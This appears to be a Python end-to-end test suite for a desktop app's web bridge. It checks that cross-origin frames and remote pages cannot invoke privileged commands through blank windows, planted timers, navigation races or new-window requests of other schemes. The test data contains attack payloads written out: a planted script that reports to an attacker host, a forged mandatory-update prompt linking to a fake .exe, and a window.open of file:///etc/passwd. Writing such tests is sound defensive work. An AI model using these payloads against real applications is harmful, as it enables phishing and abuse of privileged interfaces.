"""Who a call is judged by: attacks of other origins on the vendor site's rights, as a table. A
cross-origin frame and a remote page script the blank window that window.open('') gives them (and
plant a timer in it), a remote page sends calls while the program itself loads a site address (the
menu's 回到首页 and the new-window redirect), and pages ask for new windows of other schemes. Each
case checks that nothing reaches the default handler, no update prompt appears, the program keeps
running and the page's call fails with the documented text.

Pages are site/bridge.html driven through harness.agents."""

# ctest-timeout: 600

import json
import re
import threading
import unittest

from harness.agents import Agents, refused
from harness.case import E2ETestCase
from harness.lines import JS_READY, MENU_HOME
from harness.menu_bar import activate_by_keyboard
from harness.site import OTHER, VENDOR, Response
from harness.update_dialog import dialog_shown

OPENED_BY_ATTACK = f"https://{OTHER}/opened-by-attack"
FORGED_DOWNLOAD = f"https://{OTHER}/forged-download.exe"
# What an attacker asks for: an address opened, the program ended through the update answer, and
# a forged mandatory update prompt shown in the vendor page.
CALLS = [
    ["plugin:opener|open_url", {"url": OPENED_BY_ATTACK}],
    ["dialog_back", {"buttonOk": "ok", "downloadUrl": FORGED_DOWNLOAD, "enforced": True}],
    ["plugin:event|emit", {"event": "dialog-showed", "payload": {
        "body": "发现新版本", "downloadUrl": FORGED_DOWNLOAD, "enforced": True, "version": "9.9.9"}}],
    ["plugin:event|listen", {"event": "dialog-showed", "target": {"kind": "Any"}, "handler": 1}],
]
NOT_FROM_HERE = "Command dialog_back not allowed from this page"
REDIRECT_LINE = "NewWindowRequestedEventHandler-----------"

# Everything a script holding the window `w` can try against the program from it: the bridge of
# the window's document, the message handler and the bridge of the window's opener.
ATTEMPTS = """
const attempts = async (w, calls) => {
  const seen = {answers: []};
  const read = (name, get) => {
    try { const value = get(); seen[name] = typeof value; return value; }
    catch (error) { seen[name] = "threw " + error.name; return undefined; }
  };
  const own = read("internals", () => w.__ZENTROVA_INTERNALS__);
  const handler = read("handler", () => w.webkit && w.webkit.messageHandlers &&
                                         w.webkit.messageHandlers.zentrova);
  const opener = read("opener", () => w.opener && w.opener.__ZENTROVA_INTERNALS__);
  for (const [cmd, args] of calls) {
    for (const bridge of [own, opener]) {
      if (bridge) seen.answers.push([cmd, await settle(bridge.invoke(cmd, args))]);
    }
    if (handler) {
      seen.answers.push([cmd, await settle(handler.postMessage(JSON.stringify({cmd, args})))]);
    }
  }
  return seen;
};
"""

# Planted into the blank window by its opener: every quarter second it tries everything and
# reports to the opener's own host, for as long as the window lives.
PLANTED = """
(function () {
  const settle = async (promise) => {
    try { return {ok: true, value: await promise}; }
    catch (error) { return {ok: false, error: typeof error === "string" ? error : String(error && error.message)}; }
  };
  %s
  let round = 0;
  setInterval(async () => {
    const seen = await attempts(window, %s);
    seen.round = ++round;
    fetch("https://%s/planted-report", {method: "POST", body: JSON.stringify(seen)}).catch(() => {});
  }, 250);
})();
"""


def refusal_texts(cmd: str) -> list[str]:
    texts = [refused(cmd)["error"]]
    if cmd == "dialog_back":
        texts.append(NOT_FROM_HERE)
    return texts


class TrustCase(E2ETestCase):
    def start(self):
        self.site = site = self.start_site()
        self.agents = Agents(site)
        site.route("/", Response.redirect("/bridge.html"), host=VENDOR)
        self.reports = []
        self.reported = threading.Condition()

        def report(request):
            with self.reported:
                self.reports.append(json.loads(request.body))
                self.reported.notify_all()
            return Response(status=204)

        site.route("/planted-report", report, host=OTHER)
        self.profile = self.new_profile()
        self.handler = self.install_handler(self.profile)
        self.program = self.start_program(profile=self.profile)
        self.window = self.x().wait_for_window(name="^Zentrova$", pid=self.program.pid)
        page = self.agents.wait_for_page("top")
        self.program.wait_for_line(JS_READY)
        # New-window requests load in the main view from the first finished load on.
        self.program.wait_for_line(re.compile(r"event: Finished"))
        return page

    def home(self):
        """The menu's 回到首页; the vendor page it shows."""
        seen = self.agents.hellos("top")
        before = len(self.program.lines())
        activate_by_keyboard(self.window, "home")
        self.program.wait_for_line(MENU_HOME, after=before)
        page = self.agents.wait_for_page("top", after=seen)
        self.assertEqual(page.href, f"https://{VENDOR}/bridge.html")
        return page

    def assert_refused(self, answers):
        for cmd, answer in answers:
            self.assertFalse(answer["ok"], (cmd, answer))
            self.assertIn(answer["error"], refusal_texts(cmd), cmd)

    def assert_blank_window_refused(self, seen):
        # WebKit gives the blank window its opener's page scripts, so it may well have a bridge;
        # whatever it sends is refused.
        self.assertIn(seen["internals"], ("undefined", "object"))
        self.assertEqual(seen["handler"], "undefined")
        if seen["internals"] == "object":
            self.assertTrue(any(cmd == "plugin:opener|open_url" for cmd, _ in seen["answers"]))
        self.assert_refused(seen["answers"])
        for cmd, answer in seen["answers"]:
            if answer["error"] != NOT_FROM_HERE:
                self.assertEqual(answer, refused(cmd))

    def assert_unharmed(self, name: str):
        """Nothing opened, no prompt, still running, and the vendor page keeps its rights."""
        self.assertEqual(self.handler.addresses(), [])
        self.assertTrue(self.program.running)
        self.assertFalse(any(line.startswith("dialog_back ") for line in self.program.lines()))
        self.assertNotIn("RunEvent::ExitRequested", "\n".join(self.program.lines()))
        self.assertFalse(dialog_shown(self.window.screenshot(self.results / f"{name}.png")),
                         "an update prompt is showing")

    def wait_for_reports(self, count: int, after: int):
        with self.reported:
            self.assertTrue(self.reported.wait_for(lambda: len(self.reports) >= after + count,
                                                   timeout=30), "planted reports")
            return self.reports[after:]


class BlankWindows(TrustCase):
    def test_the_blank_window_has_no_way_to_the_program(self):
        page = self.start()

        with self.subTest("a cross-origin frame through window.open('')"):
            page.add_frames({"cross": f"https://{OTHER}/bridge.html?name=cross"})
            frame = self.agents.wait_for_page("cross")
            seen = frame.run(ATTEMPTS + f"""
                const w = window.open("");
                if (!w) return "no window";
                window.caught = w;
                return await attempts(w, {json.dumps(CALLS)});""")
            self.assert_blank_window_refused(seen)
            self.assertEqual(page.invoke("plugin:app|version"), {"ok": True, "value": "1.0.1"})
            self.assert_unharmed("frame-blank-window")

        with self.subTest("the blank window still takes the frame to its final address"):
            before = len(self.program.lines())
            address = f"https://{VENDOR}/second.html?via=blank"
            # The main view leaves the frame's page, so the frame never answers.
            self.agents.send(frame.doc, f"window.caught.location.href = {json.dumps(address)};")
            self.assertEqual(self.program.wait_for_line(REDIRECT_LINE, after=before),
                             REDIRECT_LINE + address)
            beacon = self.site.log.wait_for_beacon("second", host=VENDOR)[-1]
            self.assertEqual(beacon.param("href"), address)
            self.assertEqual([w.id for w in self.x().search(pid=self.program.pid)], [self.window.id])

        with self.subTest("a remote page plants a timer in the blank window, then sends the main "
                          "view to the vendor site"):
            page = self.home()
            remote = page.navigate(f"https://{OTHER}/bridge.html")
            before = len(self.reports)
            self.assertEqual(remote.run(ATTEMPTS + f"""
                const w = window.open("");
                if (!w) return "no window";
                w.eval({json.dumps(PLANTED % (ATTEMPTS, json.dumps(CALLS), OTHER))});
                return "planted";"""), "planted")
            self.wait_for_reports(2, before)
            vendor = remote.navigate(f"https://{VENDOR}/bridge.html")
            after = len(self.reports)
            reports = self.wait_for_reports(4, after)
            for report in self.reports[before:]:
                self.assert_blank_window_refused(report)
            # Once the vendor page is there, its bridge is out of the window's reach.
            self.assertEqual({report["opener"] for report in reports[-2:]}, {"threw SecurityError"})
            self.assertEqual(vendor.invoke("plugin:app|version"), {"ok": True, "value": "1.0.1"})
            self.assert_unharmed("planted-timer")



# Runs in a remote page of the main view: four loops of calls for as long as the document lives.
# A call that is not refused is reported at once; the page reports its count as it goes.
RACE = """
const calls = %s;
const expected = %s;
const report = {refused: 0, other: 0};
const loop = async () => {
  for (;;) {
    for (const [cmd, args] of calls) {
      const answer = await settle(invoke(cmd, args));
      if (!answer.ok && expected[cmd].includes(answer.error)) {
        report.refused++;
      } else {
        report.other++;
        navigator.sendBeacon("/race-granted", JSON.stringify([cmd, answer]));
      }
    }
  }
};
for (let i = 0; i < 4; i++) loop();
addEventListener("pagehide", () => navigator.sendBeacon("/race-report", JSON.stringify(report)));
await waitFor(() => report.refused > 0, "the first refusal");
return "racing";"""
ROUNDS = 30  # of each way the program loads a site address


class Races(TrustCase):
    def test_a_remote_page_racing_the_programs_own_loads_is_refused(self):
        vendor = self.start()
        granted, reports = [], []
        self.site.route("/race-granted", lambda request: (granted.append(request.body),
                                                          Response(status=204))[1], host=OTHER)
        self.site.route("/race-report", lambda request: (reports.append(json.loads(request.body)),
                                                         Response(status=204))[1], host=OTHER)
        expected = {cmd: refusal_texts(cmd) for cmd, _ in CALLS}
        for number in range(2 * ROUNDS):
            how = "menu" if number % 2 == 0 else "redirect"
            with self.subTest(round=number, how=how):
                remote = vendor.navigate(f"https://{OTHER}/bridge.html?round={number}")
                self.assertEqual(remote.run(RACE % (json.dumps(CALLS), json.dumps(expected))),
                                 "racing")
                seen = self.agents.hellos("top")
                if how == "menu":
                    before = len(self.program.lines())
                    activate_by_keyboard(self.window, "home")
                    self.program.wait_for_line(MENU_HOME, after=before)
                else:
                    address = f"https://{VENDOR}/bridge.html?round={number}"
                    self.agents.send(remote.doc, f"window.open({json.dumps(address)});")
                vendor = self.agents.wait_for_page("top", after=seen)
                self.assertEqual(vendor.href.split("?")[0], f"https://{VENDOR}/bridge.html")
                self.assertEqual(granted, [])
        self.assertEqual(vendor.invoke("plugin:app|version"), {"ok": True, "value": "1.0.1"})
        self.assertEqual(granted, [])
        self.assertGreater(sum(report["refused"] for report in reports), 0)
        self.assertEqual(sum(report["other"] for report in reports), 0)
        self.assert_unharmed("races")

# (what the page runs, how its address starts in the refusal line). Each asks for a new window of
# a scheme the program must not load on a page's behalf.
SCHEMES = [
    ('return window.open("file:///etc/passwd") === null;', "file:///etc/passwd"),
    ('return window.open("data:text/html,<p>data</p>") === null;', "data:text/html,"),
    ('return window.open(URL.createObjectURL(new Blob(["<p>blob</p>"], {type: "text/html"}))) '
     '=== null;', "blob:https://"),
    ('return window.open("zentrova-test:payload") === null;', "zentrova-test:payload"),
    ('return window.open("smb://host/share") === null;', "smb://host/share"),
    (f'return window.open("ftp://{OTHER}/file") === null;', f"ftp://{OTHER}/file"),
    # The blank window sent to another scheme: the first real address it is given is refused like any.
    ('const w = window.open(""); w.location.href = "zentrova-test:caught"; return w !== null;',
     "zentrova-test:caught"),
    # A "_blank" link the page clicks (the opener script leaves other schemes to the web view).
    ("""const link = document.createElement("a");
        link.href = "data:text/html,<p>link</p>"; link.target = "_blank"; link.textContent = "x";
        document.body.appendChild(link); link.click(); link.remove(); return true;""",
     "data:text/html,"),
]


class OtherSchemes(TrustCase):
    def test_new_windows_of_other_schemes_are_refused(self):
        page = self.start()
        for where in ("vendor", "remote"):
            if where == "remote":
                page = page.navigate(f"https://{OTHER}/bridge.html")
            for code, start in SCHEMES:
                with self.subTest(where=where, address=start, code=code):
                    before = len(self.program.stderr_lines())
                    lines = len(self.program.lines())
                    self.assertTrue(page.run(code))
                    self.program.wait_for_stderr(re.compile(
                        "^new window refused: " + re.escape(start) + ".* is not an http or https "
                        "address$"), after=before)
                    # The page is still there, and nothing else was loaded.
                    self.assertEqual(page.run("return location.href;"), page.href)
                    self.assertFalse(any("event: Started" in line
                                         for line in self.program.lines()[lines:]))
                    self.assertEqual([w.id for w in self.x().search(pid=self.program.pid)], [self.window.id])
        self.assert_unharmed("other-schemes")
        self.assertEqual(self.home().invoke("plugin:app|version"), {"ok": True, "value": "1.0.1"})


if __name__ == "__main__":
    unittest.main()
